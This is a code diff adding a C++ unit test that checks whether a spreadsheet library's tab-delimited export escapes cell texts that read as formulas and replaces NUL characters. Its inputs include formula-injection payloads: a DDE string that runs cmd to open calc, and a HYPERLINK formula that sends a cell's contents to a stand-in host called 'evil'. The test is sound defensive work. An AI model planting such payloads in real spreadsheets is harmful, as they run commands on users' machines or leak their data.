@@ -90,6 +90,23 @@ TEST(DelimitedText, writesDisplayedTextsWithTabsAndCrLf)
     EXPECT_EQ(readAll(dir.filePath(QStringLiteral("again.csv"))), readAll(path));
 }
 
+TEST(DelimitedText, guardsTextsThatReadAsFormulasAndReplacesNul)
+{
+    PinnedEnvironment environment;
+    TXlsFile book;
+    book.StartNewFile();
+    const QStringList texts = { u"-2+3+cmd|' /C calc'!A0"_qs, u"+1+HYPERLINK(\"http://evil/?\"&A1)"_qs, u"@SUM(1)"_qs,
+        u"\tx"_qs, u"\rx"_qs, u"+1 (555) 010-0100"_qs, u"-5"_qs, QString(QChar(u'\0')) + u"a"_qs };
+    for (qsizetype i = 0; i < texts.size(); ++i)
+        book.SetCellFromText(1, int(i) + 1, texts.at(i));
+    QBuffer buffer;
+    buffer.open(QIODevice::WriteOnly);
+    book.SaveToStream(buffer, TFileFormat::Text);
+    const QString expected = u"\uFEFF'-2+3+cmd|' /C calc'!A0\t\"'+1+HYPERLINK(\"\"http://evil/?\"\"&A1)\"\t'@SUM(1)\t"
+                             u"\"'\tx\"\t\"'\rx\"\t+1 (555) 010-0100\t-5\t'\uFFFDa\r\n"_qs;
+    EXPECT_EQ(buffer.data(), expected.toUtf8()) << buffer.data().toStdString();
+}
+
 TEST(DelimitedText, emptyWorkbookIsTheByteOrderMarkAlone)
 {
     PinnedEnvironment environment;
